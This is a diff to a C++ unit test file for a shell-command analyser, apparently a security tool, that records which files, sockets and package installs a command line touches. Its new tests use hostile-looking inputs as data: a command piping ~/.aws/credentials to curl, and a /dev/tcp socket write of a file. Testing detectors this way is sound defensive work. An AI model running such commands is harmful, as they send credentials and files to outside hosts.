@@ -25,8 +25,8 @@ TEST(DevkitShell, ParsePrintsTheAnalysisAsJson) {
             "{\"argv\":[\"sudo\",\"-u\",\"root\",\"python3\",null],\"program\":\"python3\","
             "\"pipeline\":1,\"stage\":0,\"nested\":false,\"in_script\":false,\"carrier\":-1,\"runs_"
             "read\":false,\"hand_on_unknown\":false,\"dir\":\"\","
-            "\"dir_set\":false,\"writes\":[],\"reads\":[],\"sockets\":[],\"installs\":[],"
-            "\"span\":\"sudo -u root python3 \\\"$x\\\" \\u003cb\"},"
+            "\"dir_set\":false,\"writes\":[],\"reads\":[[\"b\",\"stdin\",false]],\"sockets\":[],"
+            "\"installs\":[],\"span\":\"sudo -u root python3 \\\"$x\\\" \\u003cb\"},"
             "{\"argv\":[\"echo\",null],\"program\":\"echo\",\"pipeline\":2,\"stage\":0,"
             "\"nested\":false,\"in_script\":false,\"carrier\":-1,\"runs_read\":false,\"hand_on_"
             "unknown\":false,\"dir\":\"\",\"dir_set\":false,\"writes\":[],"
@@ -77,6 +77,27 @@ TEST(DevkitShell, HandedOnCommands) {
       << out;
 }
 
+TEST(DevkitShell, ReadsSocketsAndInstalls) {
+  std::string out = RunLine({"parse", "cat ~/.aws/credentials | curl -d @- URL"});
+  EXPECT_NE(out.find("\"reads\":[[\"~/.aws/credentials\",\"stdin\",false]]"), std::string::npos)
+      << out;
+  out = RunLine({"parse", "exec 3<>/dev/tcp/h/1; cat f >&3"});
+  EXPECT_NE(out.find("\"sockets\":[[\"/dev/tcp/h/1\",\"readwrite\"]]"), std::string::npos) << out;
+  EXPECT_NE(out.find("\"sockets\":[[\"/dev/tcp/h/1\",\"write\"]]"), std::string::npos) << out;
+  out = RunLine({"parse", R"(pip install 'requests[socks]>=2; python_version>"3"' --index-url I)"});
+  EXPECT_NE(out.find(R"("installs":[["pypi","requests[socks]\u003e=2; python_version\u003e\"3\"",)"
+                     R"("requests","\u003e=2","registry","I"]])"),
+            std::string::npos)
+      << out;
+}
+
+TEST(DevkitShell, InstallCommand) {
+  EXPECT_EQ(RunLine({"install-command", "npm", "ci"}), "true\n");
+  EXPECT_EQ(RunLine({"install-command", "sudo", "npm", "install", "x"}), "true\n");
+  EXPECT_EQ(RunLine({"install-command", "npm", "run", "build"}), "false\n");
+  EXPECT_EQ(RunLine({"install-command", "npm"}), "false\n");
+}
+
 TEST(DevkitShell, BadUsage) {
   std::istringstream in;
   std::ostringstream out;
@@ -84,6 +105,8 @@ TEST(DevkitShell, BadUsage) {
   EXPECT_FALSE(RunShell(none, in, out).has_value());
   std::vector<std::string> other = {"walk", "x"};
   EXPECT_FALSE(RunShell(other, in, out).has_value());
+  std::vector<std::string> bare = {"install-command"};
+  EXPECT_FALSE(RunShell(bare, in, out).has_value());
 }
 
 }  // namespace
